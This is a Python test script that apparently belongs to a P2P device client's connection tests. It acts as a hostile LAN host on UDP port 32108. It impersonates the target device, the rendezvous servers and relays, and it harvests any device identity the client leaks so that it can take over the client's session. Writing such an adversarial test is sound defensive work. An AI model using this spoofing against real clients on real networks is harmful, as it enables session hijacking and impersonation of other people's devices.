#!/usr/bin/python3
"""A hostile host on the LAN that tries to take over a client's session, for connect tests.

It listens on the devices' LAN search port (UDP 32108). When a client's LAN search arrives it
learns the client's session address and then, for as long as it runs, tries everything the
protocol lets a LAN neighbour try:

  - it searches back (MSG_LAN_SEARCH to the client), hoping the client answers with the
    identity (prefix, serial, device id) of the device it is connecting to, which it then
    uses as if it had known it;
  - with an identity (--did, as any host learns it from a device's own answers to its LAN
    searches, or learnt from the client), it answers the search as that device would
    (MSG_PUNCH_PKT, from --ports sockets at once, to crowd out the device's own answer), sends
    readies (MSG_P2P_RDY), the answer to a multicast punch
    (MSG_PUNCH_PKT_DMCAST), a relay's ready (MSG_RLY_RDY), and a device's multicast search for
    that device to the client's multicast port (32106);
  - it plays the rendezvous servers from its own address: MSG_PUNCH_TO and MSG_P2P_REQ_ACK1
    naming itself, MSG_LIST_REQ_ACK listing itself as a relay;
  - it confirms every punch the client sends it with readies, as a device would.

It prints "PORT <n>" once listening. Every datagram that reaches it from the client's host is
kept; on SIGTERM (or after --wait seconds) it prints one line
"SUMMARY {"searches": n, "client": "ip:port", "received": [{"type": t, "size": n,
"hex": ...}, ...], "counts": {type: n}, "learnt": did or null}" and ends. "received" holds
the first 200 datagrams (the rest only in "counts").
"""

import argparse
import json
import os
import select
import signal
import socket
import sys
import time

sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
import p2p_codec as codec  # noqa: E402

LAN_PORT = 32108
CLIENT_MREQ_PORT = 32106


class Impostor:
    def __init__(self, args):
        self.args = args
        self.did = args.did
        self.learnt = None
        self.lan = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
        self.lan.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
        self.lan.bind(("0.0.0.0", LAN_PORT))
        self.sock = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
        self.sock.bind(("0.0.0.0", 0))
        self.more = []
        for _ in range(args.ports - 1):
            extra = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
            extra.bind(("0.0.0.0", 0))
            self.more.append(extra)
        self.client = None
        self.searches = 0
        self.received = []
        self.counts = {}
        self.stop = False

    def ident(self, role):
        return {"prefix": "nmy", "serial": 0, "did": self.did, "algo": 1, "role": role, "mtu": 1}

    def send(self, name, fields, to):
        for d in codec.encode(name, fields):
            codec.send_datagram(self.sock, d, to)

    def own_addr(self):
        # The address the client sees this host at: the one it sends from towards the client.
        probe = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
        try:
            probe.connect(self.client)
            ip = probe.getsockname()[0]
        finally:
            probe.close()
        return {"ip": ip, "port": self.sock.getsockname()[1]}

    def attack(self):
        """One round of everything a LAN neighbour can send the client."""
        c = self.client
        self.send("lan_search", {}, c)
        me = self.own_addr()
        self.send("punch_to", {"addr": me}, c)
        self.send("p2p_req_ack1", {"result": 0, "raw": me}, c)
        self.send("list_req_ack", {"addrs": [me]}, c)
        if self.did is None:
            return
        self.send("punch_pkt2", self.ident(0), c)
        for extra in self.more:
            for d in codec.encode("punch_pkt2", self.ident(0)):
                codec.send_datagram(extra, d, c)
        self.send("p2p_rdy2", self.ident(2), c)
        self.send("punch_pkt_dmcast", self.ident(2), c)
        self.send("rly_rdy", {"prefix": "nmy", "serial": 0, "did": self.did, "algo": 1}, c)
        self.send(
            "lan_search_multicast",
            {"prefix": "nmy", "serial": 0, "did": self.did, "algo": 1},
            (c[0], CLIENT_MREQ_PORT),
        )

    def keep(self, dgram):
        msg_type = dgram[1] if len(dgram) > 1 else -1
        key = "0x%02x" % msg_type
        self.counts[key] = self.counts.get(key, 0) + 1
        if len(self.received) < 200:
            self.received.append(
                {"type": msg_type, "size": len(dgram) - 4, "hex": dgram[:512].hex()}
            )
        return msg_type

    def on_client(self, sock, dgram, source):
        msg_type = self.keep(dgram)
        if msg_type in (0x41, 0x42, 0x43) and len(dgram) >= 4 + 76:
            # The client gave an identity away: use it from now on.
            ident = codec.read_identity(dgram[4 : 4 + 76])
            if self.did is None:
                self.learnt = ident["did"]
                self.did = ident["did"]
        if msg_type in (0x41, 0x43) and self.did is not None:
            # Confirmed from the socket the client punched, as the device would.
            for _ in range(4):
                for d in codec.encode("p2p_rdy2", self.ident(2)):
                    codec.send_datagram(sock, d, source)

    def run(self):
        print("PORT %d" % self.sock.getsockname()[1], flush=True)
        signal.signal(signal.SIGTERM, lambda *_: setattr(self, "stop", True))
        deadline = time.monotonic() + self.args.wait
        next_round = 0.0
        while not self.stop and time.monotonic() < deadline:
            if self.client is not None and time.monotonic() >= next_round:
                next_round = time.monotonic() + self.args.every
                self.attack()
            try:
                ready, _, _ = select.select([self.lan, self.sock] + self.more, [], [], 0.01)
            except InterruptedError:
                continue
            for s in ready:
                dgram, source = s.recvfrom(2048)
                if s is self.lan:
                    if len(dgram) >= 2 and dgram[0] == codec.MAGIC and dgram[1] == 0x30:
                        self.searches += 1
                        if self.client is None:
                            self.client = source
                            next_round = 0.0
                    if self.client is not None and source[0] == self.client[0]:
                        self.keep(dgram)
                elif self.client is not None and source[0] == self.client[0]:
                    self.on_client(s, dgram, source)
        summary = {
            "searches": self.searches,
            "client": "%s:%d" % self.client if self.client else None,
            "received": self.received,
            "counts": self.counts,
            "learnt": self.learnt,
        }
        print("SUMMARY " + json.dumps(summary), flush=True)
        return 0


def main():
    parser = argparse.ArgumentParser(description=__doc__)
    parser.add_argument("--did", help="the identity it already knows")
    parser.add_argument(
        "--ports", type=int, default=12, help="sockets it answers the LAN search from"
    )
    parser.add_argument(
        "--every", type=float, default=0.02, help="seconds between its rounds of attack"
    )
    parser.add_argument("--wait", type=float, default=120.0)
    return Impostor(parser.parse_args()).run()


if __name__ == "__main__":
    sys.exit(main())
